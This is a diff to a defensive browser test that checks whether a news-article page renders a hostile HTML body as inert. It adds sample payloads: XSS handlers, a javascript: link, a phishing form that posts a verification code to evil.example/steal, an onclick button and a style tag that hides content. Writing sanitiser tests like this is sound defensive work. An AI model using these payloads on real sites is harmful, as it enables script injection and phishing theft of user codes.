@@ -22,7 +22,11 @@ it("a hostile article body renders as inert text and pictures", async () => {
     "原创",
     "2026-12-01 10:00:00",
     `<p id="body-text">正文内容</p><img id="bad-img" src="/nope.png" onerror="window.__pwned='img'"><script>window.__pwned='script'</script>` +
-      `<a id="bad-link" href="javascript:window.__pwned='link'">链接</a><iframe src="/"></iframe><svg><animate onbegin="window.__pwned='svg'"/></svg>`,
+      `<a id="bad-link" href="javascript:window.__pwned='link'">链接</a><iframe src="/"></iframe><svg><animate onbegin="window.__pwned='svg'"/></svg>` +
+      // Lookalike controls: a form that posts elsewhere, an input asking for a code, a button.
+      `<form action="https://evil.example/steal" method="post"><input name="code" placeholder="请输入验证码"><button type="submit">提交</button></form>` +
+      `<input id="loose-input" value="x"><button id="loose-button" type="button" onclick="window.__pwned='button'">领取</button>` +
+      `<style>#body-text{display:none}</style>`,
   );
   db.close();
 
@@ -34,10 +38,14 @@ it("a hostile article body renders as inert text and pictures", async () => {
     pwned: (window as unknown as { __pwned?: string }).__pwned,
     imgHandler: document.querySelector("#bad-img")?.getAttribute("onerror") ?? null,
     href: document.querySelector("#bad-link")?.getAttribute("href") ?? null,
-    frames: document.querySelectorAll('[data-page="/kexpages/home/newsDetaild"] iframe').length,
-    scripts: document.querySelectorAll('[data-page="/kexpages/home/newsDetaild"] script').length,
+    ...Object.fromEntries(
+      ["iframe", "script", "form", "input", "button", "style"].map((tag) => [
+        tag,
+        document.querySelectorAll(`[data-page="/kexpages/home/newsDetaild"] .content ${tag}`).length,
+      ]),
+    ),
   }));
-  expect(seen).toEqual({ pwned: undefined, imgHandler: null, href: null, frames: 0, scripts: 0 });
+  expect(seen).toEqual({ pwned: undefined, imgHandler: null, href: null, iframe: 0, script: 0, form: 0, input: 0, button: 0, style: 0 });
   await page.locator("#bad-link").click().catch(() => undefined);
   expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
   await context.close();
